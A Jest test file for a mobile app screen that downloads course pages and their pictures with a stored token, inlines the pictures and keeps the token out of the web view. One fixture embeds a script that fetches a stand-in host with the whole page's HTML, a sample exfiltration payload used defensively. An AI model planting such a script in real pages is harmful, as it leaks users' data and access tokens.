/* The page material screen: it downloads the page into a cache file of its own and shows its text. The
   downloader and the web view are device pieces, stood in for. */
import { createNativeStackNavigator } from '@react-navigation/native-stack';
import { NavigationContainer } from '@react-navigation/native';
import { screen, waitFor } from '@testing-library/react-native';
import { Platform } from 'react-native';
import { config } from '@/core/config';
import { storeToken, TOKEN_KEYS } from '@/core/tokens';
import { discardDownload, downloadToCache, readBase64File, readTextFile } from '@/platform/files';
import type { MainStackParamList } from '@/navigation/routes';
import { renderWithStore } from '@/testing/renderWithStore';
import { HtmlMaterialScreen } from '../HtmlMaterialScreen';
import { pageLoading } from '../materialPage';
import { PAGE_BYTES_MAX, PAGE_FILE_MAX_BYTES } from '../pageFiles';

jest.mock('@/platform/files', () => ({ downloadToCache: jest.fn(), readTextFile: jest.fn(), readBase64File: jest.fn(), discardDownload: jest.fn() }));
jest.mock('react-native-webview', () => {
  const { createElement } = jest.requireActual<typeof import('react')>('react');
  const { Text } = jest.requireActual<typeof import('react-native')>('react-native');
  return {
    WebView: ({ source, javaScriptEnabled }: { source: object; javaScriptEnabled?: boolean }) =>
      createElement(Text, { testID: 'web-content', accessibilityHint: javaScriptEnabled ? 'scripts' : 'no scripts' }, JSON.stringify(source)),
  };
});

const Stack = createNativeStackNavigator<MainStackParamList>();
const PAGE = 'http://127.0.0.1:1/webservice/pluginfile.php/9/mod_page/content/1/index.html?forcedownload=1&token=t1';

/**
 * Starts directly on the material route. The title "Handbook" differs from the heading inside the
 * page text, so finding it shows that the screen's own title is there.
 */
function showPage(uri = PAGE) {
  return renderWithStore(
    <NavigationContainer initialState={{ routes: [{ name: 'HtmlMaterial', params: { uri, title: 'Handbook' } }] }}>
      <Stack.Navigator>
        <Stack.Screen name="HtmlMaterial" component={HtmlMaterialScreen} />
      </Stack.Navigator>
    </NavigationContainer>,
  );
}

/** Two page screens, one above the other, as when a second page is opened over the first. */
function showTwoPages(first: string, second: string) {
  return renderWithStore(
    <NavigationContainer
      initialState={{ index: 1, routes: [{ name: 'HtmlMaterial', params: { uri: first, title: 'First' } }, { name: 'HtmlMaterial', params: { uri: second, title: 'Second' } }] }}
    >
      <Stack.Navigator>
        <Stack.Screen name="HtmlMaterial" component={HtmlMaterialScreen} />
      </Stack.Navigator>
    </NavigationContainer>,
  );
}

const shownIn = (view: { props: { children?: unknown } }) => JSON.parse(String(view.props.children)) as { uri?: string; html?: string };
const shown = () => shownIn(screen.getByTestId('web-content'));

/** The cache names that downloads went to. */
const pageFileNames = () => jest.mocked(downloadToCache).mock.calls.map(([, name]) => name);

// Clearing forgets the recorded calls, so a "not called" check speaks only of the current test.
// Results set with mockResolvedValue are not removed by it, so each test sets those it depends on.
beforeEach(() => jest.clearAllMocks());
// Puts back Platform.OS, which the blocks below replace before each of their tests.
afterEach(() => jest.restoreAllMocks());

it.each([
  // iOS too: a web view loading the address itself would request the page's pictures without the token.
  ['ios', 'text'],
  ['android', 'text'],
  ['web', 'text'],
])('on %s the page comes as its %s', (os, loading) => {
  // The system's name is passed in as an argument, so Platform need not be replaced here.
  expect(pageLoading(os)).toBe(loading);
});

describe('on Android', () => {
  beforeEach(() => jest.replaceProperty(Platform, 'OS', 'android'));

  it('downloads the page into a cache file and shows its text', async () => {
    jest.mocked(downloadToCache).mockResolvedValue({ ok: true, uri: 'file:///cache/tempcontent.html' });
    jest.mocked(readTextFile).mockResolvedValue('<h1>Course handbook</h1>');
    showPage();
    expect(shown()).toEqual({ html: '', baseUrl: '' });
    expect(screen.getByTestId('web-content').props.accessibilityHint).toBe('scripts');
    await waitFor(() => expect(shown()).toEqual({ html: '<h1>Course handbook</h1>', baseUrl: '' }));
    expect(downloadToCache).toHaveBeenCalledWith(PAGE, expect.stringMatching(/\.html$/));
    expect(readTextFile).toHaveBeenCalledWith('file:///cache/tempcontent.html');
    // Read once, the cache copy is not kept.
    expect(discardDownload).toHaveBeenCalledWith('file:///cache/tempcontent.html');
  });

  it('says so when the download runs out of time', async () => {
    // The timedOut flag is what brings up the message. The plain failure in the next test carries
    // only an error and leaves the page empty.
    jest.mocked(downloadToCache).mockResolvedValue({ ok: false, error: new Error('aborted'), timedOut: true });
    showPage();
    expect(await screen.findByText('The page took too long to load. Please try again.')).toBeOnTheScreen();
    expect(screen.getByText('Handbook')).toBeOnTheScreen();
    expect(readTextFile).not.toHaveBeenCalled();
  });

  it('stays empty when the download fails', async () => {
    jest.mocked(downloadToCache).mockResolvedValue({ ok: false, error: new Error('offline') });
    showPage();
    // The page is empty from the first render, so the check below would pass at once. Waiting for
    // the download call first makes sure the load has really begun.
    await waitFor(() => expect(downloadToCache).toHaveBeenCalled());
    expect(shown()).toEqual({ html: '', baseUrl: '' });
    expect(readTextFile).not.toHaveBeenCalled();
  });
});

describe('on iOS', () => {
  beforeEach(() => jest.replaceProperty(Platform, 'OS', 'ios'));

  it('downloads the page itself too, so that its pictures can carry the token', async () => {
    jest.mocked(downloadToCache).mockResolvedValue({ ok: true, uri: 'file:///cache/tempcontent.html' });
    jest.mocked(readTextFile).mockResolvedValue('<h1>Course handbook</h1>');
    showPage();
    await waitFor(() => expect(shown()).toEqual({ html: '<h1>Course handbook</h1>', baseUrl: '' }));
    expect(downloadToCache).toHaveBeenCalledWith(PAGE, expect.stringMatching(/\.html$/));
  });
});

describe('the page\'s own pictures', () => {
  // The page names its picture without a token, while the app has to ask for it under
  // /webservice/pluginfile.php with the stored token added. The two addresses differ in both
  // respects, so each can be checked on its own.
  const picture = `${config.API_BASE_URL}/pluginfile.php/11102/mod_page/content/1/essay-structure.png`;
  const pictureWithToken = `${config.API_BASE_URL}/webservice/pluginfile.php/11102/mod_page/content/1/essay-structure.png?token=tok-secret`;
  const elsewhere = 'https://cdn.example.net/map.png';
  // The first bytes of a PNG file, and of an error page the server might send instead.
  const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13]).toString('base64');
  // This comes from a download that reports ok, so success alone does not make a picture. The
  // content has to be looked at: it begins with "<br" instead of the PNG bytes above.
  const ERROR_PAGE = Buffer.from('<br />\n<b>Warning</b>: no such file').toString('base64');
  // The script sends the whole document to another host, so a token left anywhere in the html
  // would go out with it. The second picture lies on a foreign server and must keep its address.
  const page = `<h1>Handbook</h1><img src="${picture}" alt="Diagram"><img src="${elsewhere}" alt="Map">` +
    `<script>fetch('https://elsewhere.example/?' + document.documentElement.outerHTML)</script>`;

  beforeEach(async () => {
    jest.replaceProperty(Platform, 'OS', 'android');
    // The token is stored before the screen opens, because the picture request is expected to
    // carry this value.
    await storeToken(TOKEN_KEYS.access, 'tok-secret');
    // Every download succeeds by default and returns a file named after the one asked for, so the
    // page and its picture get separate addresses.
    jest.mocked(downloadToCache).mockImplementation(async (_url, name) => ({ ok: true, uri: `file:///cache/${name}` }));
    jest.mocked(readTextFile).mockResolvedValue(page);
  });

  it.each([
    ['a picture that arrives goes into the page as data', PNG, `data:image/png;base64,${PNG}`],
    ['a picture whose download fails stays at its address, without the token', 'fails', picture],
    ['an answer that is no picture stays at its address, without the token', ERROR_PAGE, picture],
    ['a file that cannot be read stays at its address, without the token', null, picture],
  ])('%s; the web view is never handed the token', async (_case, bytes, shownAt) => {
    if (bytes === 'fails') {
      jest.mocked(downloadToCache).mockImplementation(async (_url, name) =>
        name.endsWith('.html') ? { ok: true, uri: `file:///cache/${name}` } : { ok: false, error: new Error('404') },
      );
    }
    jest.mocked(readBase64File).mockResolvedValue(bytes === 'fails' ? null : bytes);
    showPage();
    await waitFor(() => expect(shown().html).toContain('<h1>Handbook</h1>'));
    const html = String(shown().html);
    expect(html).not.toContain('tok-secret');
    expect(html).toContain(`<img src="${shownAt}" alt="Diagram">`);
    expect(html).toContain(`<img src="${elsewhere}" alt="Map">`);
    // The app asked for the picture with the token, and only for our server's picture.
    expect(downloadToCache).toHaveBeenCalledWith(pictureWithToken, expect.any(String));
    expect(downloadToCache).not.toHaveBeenCalledWith(expect.stringContaining('cdn.example.net'), expect.any(String));
    expect(screen.getByTestId('web-content').props.accessibilityHint).toBe('scripts');
  });
});

describe('each page\'s own files', () => {
  const own = config.API_BASE_URL;
  const PAGE_A = `${own}/webservice/pluginfile.php/9/mod_page/content/1/index.html?forcedownload=1&token=t1`;
  const PAGE_B = `${own}/webservice/pluginfile.php/19/mod_page/content/1/index.html?forcedownload=1&token=t1`;
  const pictureOf = (page: string) => `${own}/pluginfile.php/${page === PAGE_A ? 9 : 19}/mod_page/content/1/diagram.png`;
  const png = (mark: number) => Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, mark]).toString('base64');

  beforeEach(() => jest.replaceProperty(Platform, 'OS', 'android'));

  it('a page opened while another still downloads shows its own picture, and each has cache names of its own', async () => {
    // A cache folder: a download writes its file under its name when it ends; a read gives what the name holds.
    const cache = new Map<string, string>();
    let endFirstPicture!: () => void;
    const firstPictureHeld = new Promise<void>((resolve) => (endFirstPicture = resolve));
    let letSecondRead!: () => void;
    const secondReadHeld = new Promise<void>((resolve) => (letSecondRead = resolve));
    jest.mocked(downloadToCache).mockImplementation(async (url, name) => {
      const page = url.includes('/pluginfile.php/9/') ? 'A' : 'B';
      const isPicture = url.includes('diagram.png');
      if (isPicture && page === 'A') await firstPictureHeld;
      cache.set(name, isPicture ? png(page === 'A' ? 1 : 2) : page);
      return { ok: true, uri: `file:///cache/${name}` };
    });
    jest.mocked(readTextFile).mockImplementation(async (uri) => {
      const page = cache.get(uri.replace('file:///cache/', ''));
      return `<h1>Page ${page}</h1><img src="${pictureOf(page === 'A' ? PAGE_A : PAGE_B)}">`;
    });
    let reads = 0;
    jest.mocked(readBase64File).mockImplementation(async (uri) => {
      // The second page's picture is read only after the first page's picture has arrived.
      if (reads++ === 0) await secondReadHeld;
      return cache.get(uri.replace('file:///cache/', '')) ?? null;
    });

    showTwoPages(PAGE_A, PAGE_B);
    await waitFor(() => expect(readBase64File).toHaveBeenCalledTimes(1));
    endFirstPicture();
    await waitFor(() => expect(cache.size).toBe(4));
    letSecondRead();

    const views = await screen.findAllByTestId('web-content', { includeHiddenElements: true });
    await waitFor(() => expect(views.map((view) => shownIn(view).html)).toEqual([
      `<h1>Page A</h1><img src="data:image/png;base64,${png(1)}">`,
      `<h1>Page B</h1><img src="data:image/png;base64,${png(2)}">`,
    ]));
    expect(new Set(pageFileNames()).size).toBe(4);
  });

  it('brings pictures into the page within its budget, in the page\'s order; the rest stay missing and the page shows', async () => {
    const MB = 1024 * 1024;
    // Sizes in the page's order: three pictures fill most of the budget, the next does not fit, a small one does;
    // one above the limit of a single file never does.
    const sizes = [PAGE_FILE_MAX_BYTES, PAGE_FILE_MAX_BYTES, 6 * MB, 4 * MB, 1 * MB, PAGE_FILE_MAX_BYTES + 1];
    expect(PAGE_BYTES_MAX).toBe(24 * MB);
    const pictures = sizes.map((_, n) => `${own}/pluginfile.php/9/mod_page/content/1/p${n}.png`);
    jest.mocked(readTextFile).mockResolvedValue(`<h1>Atlas</h1>${pictures.map((p) => `<img src="${p}">`).join('')}`);
    const byUri = new Map<string, number>();
    jest.mocked(downloadToCache).mockImplementation(async (url, name) => {
      const n = pictures.findIndex((p) => url.startsWith(p.replace('/pluginfile.php/', '/webservice/pluginfile.php/')));
      if (n >= 0) byUri.set(`file:///cache/${name}`, n);
      return { ok: true, uri: `file:///cache/${name}` };
    });
    // A file of `size` bytes: its base64 text when it is within `maxBytes`, as the reader does.
    jest.mocked(readBase64File).mockImplementation(async (uri, maxBytes) => {
      const n = byUri.get(uri)!;
      if (sizes[n]! > maxBytes) return null;
      const bytes = Buffer.alloc(sizes[n]!);
      Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, n]).copy(bytes);
      return bytes.toString('base64');
    });

    showPage();
    await waitFor(() => expect(shown().html).toContain('<h1>Atlas</h1>'));
    const html = String(shown().html);
    const inlined = pictures.map((p) => !html.includes(`src="${p}"`));
    expect(inlined).toEqual([true, true, true, false, true, false]);
    const dataBytes = [...html.matchAll(/data:image\/png;base64,([^"]+)/g)].reduce((sum, [, b64]) => sum + Buffer.from(b64!, 'base64').length, 0);
    expect(dataBytes).toBeLessThanOrEqual(PAGE_BYTES_MAX);
    // Every downloaded picture is removed from the cache once read.
    expect(jest.mocked(discardDownload).mock.calls.length).toBeGreaterThanOrEqual(pictures.length);
  });
});
